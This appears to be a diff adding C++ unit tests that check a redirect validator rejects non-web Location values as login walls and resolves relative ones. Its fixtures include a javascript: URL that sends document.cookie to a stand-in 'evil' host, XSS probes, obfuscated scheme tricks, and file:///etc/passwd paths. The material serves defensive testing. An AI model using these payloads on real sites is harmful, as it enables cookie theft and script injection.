@@ -70,5 +70,86 @@ TEST(Walls, TheAddressHandedToThePerson) {
   EXPECT_FALSE(IsLoginAddress(""));
 }
 
+// A redirect to an address that is no web page is no wall, whatever it looks
+// like, and is told as such; relative ones are made whole from the address
+// asked for and stay walls of the site.
+TEST(Walls, ARedirectToAnAddressThatIsNoWebPageIsNoWall) {
+  const struct {
+    const char* location;
+    bool offTheWeb;
+    WallKind kind;
+    const char* address;  // handed to the person, for a wall
+  } cases[] = {
+      {"javascript:new Image().src='//evil/'+document.cookie//login", true, WallKind::kNone, ""},
+      {"JavaScript:alert(1)//login", true, WallKind::kNone, ""},
+      {"  \tjava\tscript:alert(1)//login", true, WallKind::kNone, ""},
+      {"java\nscript:alert(1)//login", true, WallKind::kNone, ""},
+      {"\x01javascript:alert(1)//login", true, WallKind::kNone, ""},
+      {"file:///home/ann/pictures/1.t/1.login.html", true, WallKind::kNone, ""},
+      {"FILE:/etc/login.defs", true, WallKind::kNone, ""},
+      {"data:text/html,<script>alert(1)</script>//login", true, WallKind::kNone, ""},
+      {"qrc:/rivadov/help/login.html", true, WallKind::kNone, ""},
+      {"vbscript:msgbox(1)//login", true, WallKind::kNone, ""},
+      {"view-source:http://s/login", true, WallKind::kNone, ""},
+      {"blob:http://s/login", true, WallKind::kNone, ""},
+      {"ftp://s/login", true, WallKind::kNone, ""},
+      {"about:blank#login", true, WallKind::kNone, ""},
+      // Web pages: absolute, from the root, without a scheme, relative.
+      {"https://s/login", false, WallKind::kLogin, "https://s/login"},
+      {" HTTP://s/login ", false, WallKind::kLogin, " HTTP://s/login "},
+      {"/account/login?next=/a/p.jpg", false, WallKind::kLogin, "http://s:81/account/login?next=/a/p.jpg"},
+      {"//passport.s.com/in", false, WallKind::kLogin, "http://passport.s.com/in"},
+      {"\\\\passport.s.com/in", false, WallKind::kLogin, "http://passport.s.com/in"},
+      {"login.html", false, WallKind::kLogin, "http://s:81/a/login.html"},
+      {"../login", false, WallKind::kLogin, "http://s:81/a/../login"},
+      {"other.html", false, WallKind::kNone, ""},
+      {"", false, WallKind::kNone, ""},
+  };
+  for (const auto& c : cases) {
+    WallAnswer a;
+    a.status = 302;
+    a.requestUrl = "http://s:81/a/p.jpg?x=1";
+    a.location = c.location;
+    EXPECT_EQ(RedirectsOffTheWeb(a), c.offTheWeb) << c.location;
+    const WallKind kind = DetectWall(a);
+    EXPECT_EQ(kind, c.kind) << c.location;
+    if (kind != WallKind::kNone) {
+      EXPECT_EQ(WallAddress(a, kind), c.address) << c.location;
+      EXPECT_TRUE(IsWebAddress(WallAddress(a, kind))) << c.location;
+    }
+    // Not a redirect: the Location means nothing.
+    a.status = 200;
+    EXPECT_FALSE(RedirectsOffTheWeb(a)) << c.location;
+  }
+}
+
+TEST(Walls, OnlyWholeHttpAddressesAreWebAddresses) {
+  const struct {
+    const char* address;
+    const char* scheme;
+    bool web;
+  } cases[] = {
+      {"http://s/login", "http", true},
+      {"HTTPS://s:8443/", "https", true},
+      {"  https://s/\t", "https", true},
+      {"http:login", "http", false},
+      {"http:/", "http", false},
+      {"javascript:alert(1)", "javascript", false},
+      {"jav\tascript:alert(1)", "javascript", false},
+      {"file:///etc/passwd", "file", false},
+      {"data:,x", "data", false},
+      {"qrc:/rivadov/help/index.html", "qrc", false},
+      {"s/login", "", false},
+      {"/login", "", false},
+      {"//s/login", "", false},
+      {"1http://s/", "", false},
+      {"", "", false},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(AddressScheme(c.address), c.scheme) << c.address;
+    EXPECT_EQ(IsWebAddress(c.address), c.web) << c.address;
+  }
+}
+
 }  // namespace
 }  // namespace rivadov
